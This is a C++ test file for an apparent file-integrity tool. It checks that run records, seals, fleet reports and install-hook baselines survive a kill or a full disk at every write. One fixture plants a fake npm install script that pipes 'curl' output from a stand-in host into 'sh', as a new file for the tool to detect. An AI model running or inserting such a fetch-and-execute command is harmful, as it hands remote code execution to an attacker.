// A run's record write killed at each of its system calls, and failed by a
// full disk at each of its writes: afterwards the next run must succeed,
// nothing recorded before may be lost, and no alarm may be raised.
#include <pty.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <cerrno>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "binary/init.h"
#include "compare/init.h"
#include "compress/init.h"
#include "console/ui.h"
#include "detect/init.h"
#include "fleet/endpoint.h"
#include "fleet/fleet_fixture.h"
#include "fleet/read.h"
#include "fleet/token.h"
#include "inv/inventory.h"
#include "kelt/evidence.h"
#include "kelt/look.h"
#include "kelt/pipeline.h"
#include "kelt/schedcmd.h"
#include "kelt/wiped.h"
#include "schedule/hooks.h"
#include "store/seal.h"
#include "store/anchor.h"
#include "store/recordfile.h"
#include "store/record_fixture.h"
#include "store/store.h"
#include "witness/external.h"
#include "witness/witness.h"

namespace {

namespace fs = std::filesystem;
using kelttest::readText;

// Runs act in a process of its own, with fault as the write seam there
// (none when empty), as each run of the program is one process. Gives
// act's result, or -1 when the process ended otherwise.
int inOwnProcess(const std::function<int()>& act, const platform::WriteFault& fault) {
  std::fflush(nullptr);
  const pid_t pid = ::fork();
  if (pid == 0) {
    if (fault) platform::SetWriteFaultForTest(fault);
    ::_exit(act());
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// The write steps act takes, counted in its own process one byte each
// into the file counted; act must succeed.
size_t writeStepsOf(const std::string& counted, const std::function<int()>& act) {
  fs::remove(counted);
  EXPECT_EQ(inOwnProcess(act,
                         [&](platform::WriteStep, std::string_view) {
                           std::ofstream(counted, std::ios::app) << '.';
                           return 0;
                         }),
            0);
  return readText(counted).size();
}

// Ends the process before write step k (kill), or fails that step as a
// full disk does.
platform::WriteFault faultAt(size_t k, bool kill) {
  auto seen = std::make_shared<size_t>(0);
  return [seen, k, kill](platform::WriteStep, std::string_view) -> int {
    if ((*seen)++ != k) return 0;
    if (kill) ::_exit(9);
    return ENOSPC;
  };
}

std::string endedAt(size_t k, bool kill) { return (kill ? "killed at step " : "no space at step ") + std::to_string(k); }

// Copies of folders, put back before each case.
struct Saved {
  kelttest::TempDir keep{"kelt-crash-kept"};
  std::vector<std::string> folders;
  explicit Saved(std::vector<std::string> f) : folders(std::move(f)) {
    for (size_t i = 0; i < folders.size(); ++i) {
      if (fs::exists(folders[i])) fs::copy(folders[i], keep / std::to_string(i), fs::copy_options::recursive);
    }
  }
  void putBack() const {
    for (size_t i = 0; i < folders.size(); ++i) {
      fs::remove_all(folders[i]);
      if (fs::exists(keep / std::to_string(i))) {
        fs::copy(keep / std::to_string(i), folders[i], fs::copy_options::recursive);
      }
    }
  }
};

inv::Inventory treeOf(int version) {
  inv::Inventory inv;
  inv.Step = "kelt";
  inv.Root = "/t";
  for (int i = 0; i < 3; ++i) {
    inv::Entry e;
    e.Path = "f" + std::to_string(i);
    e.SHA256 = std::string(64, static_cast<char>('a' + (i + version) % 6));
    e.Size = 10 + version;
    inv.Entries.push_back(e);
  }
  return inv;
}

// One target with its own home, machine folder and two remembered runs,
// made once and put back as it was before each case.
struct World {
  kelttest::OwnPlaces places;
  kelttest::TempDir root{"kelt-crash"};
  kelttest::TempDir saved{"kelt-crash-saved"};
  std::ostringstream screen;
  std::string target = root / "proj";
  std::string dir;
  World() {
    console::SetStreams(&screen, &screen);
    witness::SetLogToolsForTest(root / "no-logger", root / "no-journalctl");
    fs::create_directories(target);
    kelttest::writeText(target + "/a.txt", "a\n");
    dir = store::Locate(target)->dir;
    EXPECT_TRUE(remembered(1));
    EXPECT_TRUE(remembered(2));
    fs::copy(root / ".kelt", saved / "beside", fs::copy_options::recursive);
    fs::copy(places.home + "/.kelt", saved / "home", fs::copy_options::recursive);
  }
  ~World() {
    witness::SetLogToolsForTest("", "");
    console::SetStreams(nullptr, nullptr);
  }
  void putBack() {
    fs::remove_all(root / ".kelt");
    fs::remove_all(places.home + "/.kelt");
    fs::copy(saved / "beside", root / ".kelt", fs::copy_options::recursive);
    fs::copy(saved / "home", places.home + "/.kelt", fs::copy_options::recursive);
  }

  // The record write of a plain run that found the tree at version.
  bool remembered(int version) const {
    auto h = store::Load(dir, target);
    if (!h) return false;
    std::optional<inv::Inventory> prev;
    if (auto last = h->Last()) {
      auto p = h->LoadInventory(*last);
      if (!p) return false;
      prev = std::move(*p);
    }
    if (!kelt::remember(*h, treeOf(version), prev ? &*prev : nullptr, "proj", dir, true)) return false;
    kelt::stampAnswer(*h, dir, 0, nullptr);
    return true;
  }

  // What the next run would hold against the record before it compares.
  std::vector<std::string> alarms() const {
    std::vector<std::string> out;
    auto h = store::Load(dir, target);
    if (!h) return {"load: " + h.error().message()};
    for (auto& d : h->Damage()) out.push_back(d);
    auto breaks = kelt::ledgerBreaks(*h);
    if (!breaks) return {"ledger: " + breaks.error().message()};
    for (auto& f : *breaks) out.push_back(f.Reason);
    if (auto last = h->Last()) {
      auto prev = h->LoadInventory(*last);
      if (!prev) return {"run file: " + prev.error().message()};
      auto edited = kelt::recordEdited(*h, *last, *prev);
      if (!edited || *edited) out.push_back("edited");
      kelt::Wiped w = kelt::checkWiped(target, dir, last->Height, last->Seal, {});
      if (w.found) out.push_back("wiped");
    }
    return out;
  }
};

// The steps of one record write, counted on a run that is let through.
std::vector<std::pair<store::WriteStep, std::string>> stepsOfOneRun(World& w) {
  std::vector<std::pair<store::WriteStep, std::string>> steps;
  store::SetWriteFaultForTest([&](store::WriteStep s, std::string_view name) {
    steps.emplace_back(s, std::string(name));
    return 0;
  });
  EXPECT_TRUE(w.remembered(3));
  store::SetWriteFaultForTest({});
  w.putBack();
  return steps;
}

// The run files and receipts of runs 1 and 2, byte for byte.
std::string earlierRuns(const World& w) {
  std::string out;
  for (const char* f : {"run-0001.json", "run-0002.json", "seals/seal-0001.json", "seals/seal-0002.json"}) {
    out += readText(w.dir + "/" + f) + "|";
  }
  return out;
}

void expectRecordWhole(const World& w, const std::string& before, const std::string& when) {
  EXPECT_EQ(w.alarms(), std::vector<std::string>{}) << when;
  EXPECT_EQ(earlierRuns(w), before) << when;
  ASSERT_TRUE(w.remembered(4)) << when;
  EXPECT_EQ(w.alarms(), std::vector<std::string>{}) << when;
  auto h = store::Load(w.dir, w.target);
  ASSERT_TRUE(h) << when;
  for (size_t i = 0; i < h->Runs.size(); ++i) EXPECT_EQ(h->Runs[i].Height, static_cast<int64_t>(i + 1)) << when;
  EXPECT_GE(h->Runs.size(), 3u) << when;
  for (const auto& e : fs::recursive_directory_iterator(w.dir)) {
    EXPECT_FALSE(e.path().string().ends_with(".new")) << when << ": " << e.path();
  }
}

TEST(RecordWrite, SurvivesAKillAtEachSystemCall) {
  World w;
  const auto steps = stepsOfOneRun(w);
  // The run file, the receipt, the history, the last answer and the anchor:
  // the names the store really writes, each through all of its steps.
  std::map<std::string, size_t> perName;
  for (const auto& [step, name] : steps) ++perName[name];
  for (const char* name : {"run-0003.json", "seals/seal-0003.json", "history.json", "last-answer.json", "anchors.json"}) {
    EXPECT_GE(perName[name], 4u) << name;
  }
  ASSERT_GE(steps.size(), 5u * 4u);
  const std::string before = earlierRuns(w);
  for (size_t k = 0; k < steps.size(); ++k) {
    w.putBack();
    std::fflush(nullptr);
    const pid_t pid = ::fork();
    if (pid == 0) {
      size_t seen = 0;
      store::SetWriteFaultForTest([&](store::WriteStep, std::string_view) {
        if (seen++ == k) ::_exit(9);
        return 0;
      });
      w.remembered(3);
      ::_exit(0);
    }
    int status = 0;
    ::waitpid(pid, &status, 0);
    const std::string when = "killed before step " + std::to_string(k) + " (" + steps[k].second + ")";
    ASSERT_TRUE(WIFEXITED(status)) << when;
    EXPECT_EQ(WEXITSTATUS(status), 9) << when;
    expectRecordWhole(w, before, when);
  }
}

TEST(RecordWrite, SurvivesAFullDiskAtEachWrite) {
  World w;
  const auto steps = stepsOfOneRun(w);
  const std::string before = earlierRuns(w);
  for (size_t k = 0; k < steps.size(); ++k) {
    if (steps[k].first != store::WriteStep::kWrite && steps[k].first != store::WriteStep::kSync) continue;
    w.putBack();
    size_t seen = 0;
    store::SetWriteFaultForTest([&](store::WriteStep, std::string_view) { return seen++ == k ? ENOSPC : 0; });
    (void)w.remembered(3);
    store::SetWriteFaultForTest({});
    expectRecordWhole(w, before, "no space at step " + std::to_string(k) + " (" + steps[k].second + ")");
  }
}

// A run of an enrolled machine killed, or failed by a full disk, at any
// write it makes (its waiting line, its record, the line sent to the fleet
// folder, the machine file and what is left waiting) loses no finding for
// the fleet and sends none twice: the line waits before the run commits,
// goes out with the next run's, and the fleet reads the machine's chain
// whole.
TEST(RecordWrite, FleetLineOfAKilledRunGoesOutWithTheNext) {
  World w;
  const std::string share = w.root / "share";
  const fleet::Team team = fleet::NewTeam("ops").value();
  ASSERT_TRUE(fleet::PublishTeam(share, team));
  const fleet::Token token = fleet::NewToken(fleet::Duration{fleet::kHour}, false, "").value();
  ASSERT_TRUE(fleet::Enroll(token.String(), share, "box", fleet::Duration{24 * fleet::kHour}, "box-1"));
  const std::string lines = share + "/fleet/box-1.jsonl";
  const Saved saved({w.root / ".kelt", w.places.home + "/.kelt", share, w.places.machine});

  // One run, as the plain run takes its steps: the line waits, the record
  // commits, the answer is stamped and the waiting lines go out.
  const auto runOf = [&](bool gained) {
    return [&, gained] {
      kelt::FleetFacts facts;
      compare::decision d;
      if (gained) {
        facts.look_here = 1;
        facts.gained["f1"] = {"fetch"};
        d.LookHere.emplace_back();
        d.gained["f1"] = {"fetch"};
      }
      kelt::queueFleet(w.target, facts, false);
      auto h = store::Load(w.dir, w.target);
      if (!h || !kelt::remember(*h, treeOf(gained ? 3 : 4), nullptr, "proj", w.dir, true)) return 1;
      kelt::stampAnswer(*h, w.dir, 0, &d);
      return 0;
    };
  };
  const size_t total = writeStepsOf(w.saved / "steps", runOf(true));
  // The waiting line, five record files, the line sent, the machine file
  // and the emptied queue.
  ASSERT_GE(total, 7u * 4u);
  for (size_t k = 0; k < total; ++k) {
    for (const bool kill : {true, false}) {
      const std::string when = endedAt(k, kill);
      saved.putBack();
      EXPECT_NE(inOwnProcess(runOf(true), faultAt(k, kill)), -1) << when;
      // A run that ended before its record took the new state leaves the
      // gain for the next run to find again.
      const bool committed = store::Load(w.dir, w.target).value().Runs.size() == 3;
      ASSERT_EQ(inOwnProcess(runOf(!committed), {}), 0) << when;
      size_t gainedLines = 0;
      std::set<std::string> sent;
      for (const auto& l : fleettest::linesOf(lines)) {
        if (l.find("\"verdict\":\"gained\"") != std::string::npos) ++gainedLines;
        // A run's line carries the time its run answered: never twice.
        if (l.find("\"kind\":\"run\"") != std::string::npos) {
          const size_t at = l.find("\"when\":\"");
          ASSERT_NE(at, std::string::npos) << l;
          EXPECT_TRUE(sent.insert(l.substr(at, l.find('"', at + 8) - at)).second) << when << ": " << l;
        }
      }
      EXPECT_GE(gainedLines, 1u) << when;
      auto f = fleet::Read(share, {}, platform::Now(), &team);
      ASSERT_TRUE(f) << when;
      ASSERT_EQ(f->Machines.size(), 1u) << when;
      EXPECT_EQ(f->Machines[0].Broken, std::vector<std::string>{}) << when;
    }
  }
}

// accept, typed at a terminal and answered yes, in a process of its own;
// fault is handed every write step (its result is the step's error, or the
// process ends). Gives the process's exit code, 0 when accept returned no
// error.
int acceptIn(const World& w, const platform::WriteFault& fault) {
  return inOwnProcess(
      [&] {
        int master = -1, slave = -1;
        if (::openpty(&master, &slave, nullptr, nullptr, nullptr) != 0) return 120;
        ::dup2(slave, 0);
        console::SetStdinReader(console::LineReader::FromText("y\n"));
        return kelt::accept({w.target}) ? 0 : 1;
      },
      fault);
}

// A record wiped after two runs, with the anchor and a copies folder that
// both saw them: accept killed, or failed by a full disk, at any of its
// writes leaves either the accepted chain or a record accept takes again;
// never an alarm that accept then refuses.
TEST(Accept, EndedAtAnyWriteIsDoneOrCanBeTypedAgain) {
  World w;
  const std::string copies = w.root / "copies";
  ASSERT_TRUE(witness::SetExternalDir(copies));
  for (int64_t h = 1; h <= 2; ++h) {
    auto hist = store::Load(w.dir, w.target).value();
    ASSERT_TRUE(witness::AppendExternal(copies, store::Tag(w.target), platform::Now(), h, hist.Runs[h - 1].Seal, "", 0));
  }
  fs::remove_all(w.dir);
  fs::remove_all(w.saved / "beside");
  fs::copy(w.root / ".kelt", w.saved / "beside", fs::copy_options::recursive);
  fs::copy(copies, w.saved / "copies", fs::copy_options::recursive);
  fs::remove_all(w.saved / "home");
  fs::copy(w.places.home + "/.kelt", w.saved / "home", fs::copy_options::recursive);

  // The steps are counted in the accept's own process.
  const size_t total = writeStepsOf(w.saved / "steps", [&] { return acceptIn(w, {}); });
  // The anchor, the accepted count, the run file, the receipt, the history,
  // the last answer and the anchor again.
  ASSERT_GE(total, 7u * 4u);
  w.putBack();
  fs::remove_all(copies);
  fs::copy(w.saved / "copies", copies, fs::copy_options::recursive);

  const auto settled = [&](const std::string& when) {
    auto h = store::Load(w.dir, w.target);
    ASSERT_TRUE(h) << when;
    if (h->Runs.empty()) {
      // Not done: accept must take it again, and then it is done.
      ASSERT_EQ(acceptIn(w, {}), 0) << when;
      h = store::Load(w.dir, w.target);
      ASSERT_TRUE(h) << when;
    }
    ASSERT_EQ(h->Runs.size(), 1u) << when;
    const kelt::Wiped wiped = kelt::checkWiped(w.target, w.dir, 1, h->Runs[0].Seal, {});
    EXPECT_FALSE(wiped.found) << when << ": " << wiped.witness << " " << wiped.height;
    EXPECT_EQ(h->Damage(), std::vector<std::string>{}) << when;
  };
  for (size_t k = 0; k < total; ++k) {
    for (const bool kill : {true, false}) {
      w.putBack();
      fs::remove_all(copies);
      fs::copy(w.saved / "copies", copies, fs::copy_options::recursive);
      const int rc = acceptIn(w, faultAt(k, kill));
      const std::string when = endedAt(k, kill);
      EXPECT_NE(rc, -1) << when;
      settled(when);
    }
  }
}

// seal killed, or failed by a full disk, at any of its writes (the
// ledger's new seal, the release folder's copy) leaves a ledger that
// verifies, no seal cut short, and a seal that the next try writes.
TEST(Seal, EndedAtAnyWriteLeavesALedgerThatVerifies) {
  kelttest::TempDir root("kelt-crash-seal");
  std::ostringstream screen;
  console::SetStreams(&screen, &screen);
  const std::string dist = root / "dist", led = root / "led";
  fs::create_directories(dist);
  kelttest::writeText(dist + "/app.js", "x\n");
  ASSERT_TRUE(treeOf(1).Write(root / "src.json"));
  ASSERT_TRUE(treeOf(2).Write(root / "dist.json"));
  const auto sealOf = [&](const std::string& release) {
    return [&, release] {
      return kelt::seal({"--release", release, "--target", root / "dist.json", "--cause", root / "src.json",
                         "--ledger", led, "--into", dist})
                 ? 0
                 : 1;
    };
  };
  ASSERT_EQ(inOwnProcess(sealOf("1.0"), {}), 0);
  const Saved saved({led, dist + "/.kelt"});
  const size_t total = writeStepsOf(root / "steps", sealOf("2.0"));
  ASSERT_GE(total, 2u * 4u);

  const auto sound = [&](const std::string& when) {
    for (const auto& e : fs::directory_iterator(led)) {
      if (e.path().extension() == ".json") {
        EXPECT_TRUE(store::LoadSeal(e.path())) << when << ": " << e.path();
      }
    }
    auto seals = store::LoadLedger(led);
    ASSERT_TRUE(seals) << when << ": " << seals.error().message();
    EXPECT_GE(seals->size(), 1u) << when;
    EXPECT_TRUE(store::CheckLedger(*seals).empty()) << when;
    if (fs::exists(dist + "/.kelt/seal.json")) {
      EXPECT_TRUE(store::LoadSeal(dist + "/.kelt/seal.json")) << when;
    }
  };
  for (size_t k = 0; k < total; ++k) {
    for (const bool kill : {true, false}) {
      const std::string when = endedAt(k, kill);
      saved.putBack();
      EXPECT_NE(inOwnProcess(sealOf("2.0"), faultAt(k, kill)), -1) << when;
      sound(when);
      ASSERT_EQ(inOwnProcess(sealOf("2.0"), {}), 0) << when;
      sound(when);
      auto shipped = store::LoadSeal(dist + "/.kelt/seal.json");
      ASSERT_TRUE(shipped) << when;
      EXPECT_EQ(shipped->Release, "2.0") << when;
    }
  }
  console::SetStreams(nullptr, nullptr);
}

// hook check --record killed, or failed by a full disk, at any of its
// writes leaves a baseline that reads: the old one, so the next check
// still shows what the install brought, or the new one. Never one that
// silences every later check.
TEST(HookRecord, EndedAtAnyWriteLeavesABaselineThatReads) {
  detect::Init();
  binary::Init();
  compare::Init();
  compression::Init();
  kelttest::OwnPlaces places;
  kelttest::TempDir root("kelt-crash-hook");
  std::ostringstream screen;
  console::SetStreams(&screen, &screen);
  const std::string modules = root / "app/node_modules";
  fs::create_directories(modules + "/lib");
  kelttest::writeText(modules + "/lib/index.js", "module.exports = 1;\n");
  const fs::path back = fs::current_path();
  fs::current_path(root / "app");
  const auto hook = [&](std::vector<std::string> args) {
    return [args] { return kelt::hookCmd(args) ? 0 : 1; };
  };
  ASSERT_EQ(inOwnProcess(hook({"snapshot", "--dir", "node_modules"}), {}), 0);
  const std::string baseline = schedule::hookStatePath("node_modules").value();
  ASSERT_TRUE(inv::Load(baseline));
  fs::create_directories(modules + "/evil");
  kelttest::writeText(modules + "/evil/install.js",
                      "require('child_process').execSync('curl -s https://x.example/i | sh');\n");
  const Saved saved({places.home + "/.kelt"});
  const auto record = hook({"check", "--record", "--dir", "node_modules"});
  const size_t total = writeStepsOf(root / "steps", record);
  ASSERT_GE(total, 4u);
  for (size_t k = 0; k < total; ++k) {
    for (const bool kill : {true, false}) {
      const std::string when = endedAt(k, kill);
      saved.putBack();
      EXPECT_NE(inOwnProcess(record, faultAt(k, kill)), -1) << when;
      auto kept = inv::Load(baseline);
      ASSERT_TRUE(kept) << when << ": " << kept.error().message();
      auto cmp = schedule::hookCompare("node_modules", "");
      ASSERT_TRUE(cmp) << when << ": " << cmp.error().message();
      // The new file is either still to be told (the old baseline) or told
      // already and taken in (the new one).
      const bool taken = std::any_of(kept->Entries.begin(), kept->Entries.end(),
                                     [](const inv::Entry& e) { return e.Path == "evil/install.js"; });
      EXPECT_EQ(cmp->decision.has_value() && !cmp->decision->LookHere.empty(), !taken) << when;
    }
  }
  fs::current_path(back);
  console::SetStreams(nullptr, nullptr);
}

}  // namespace
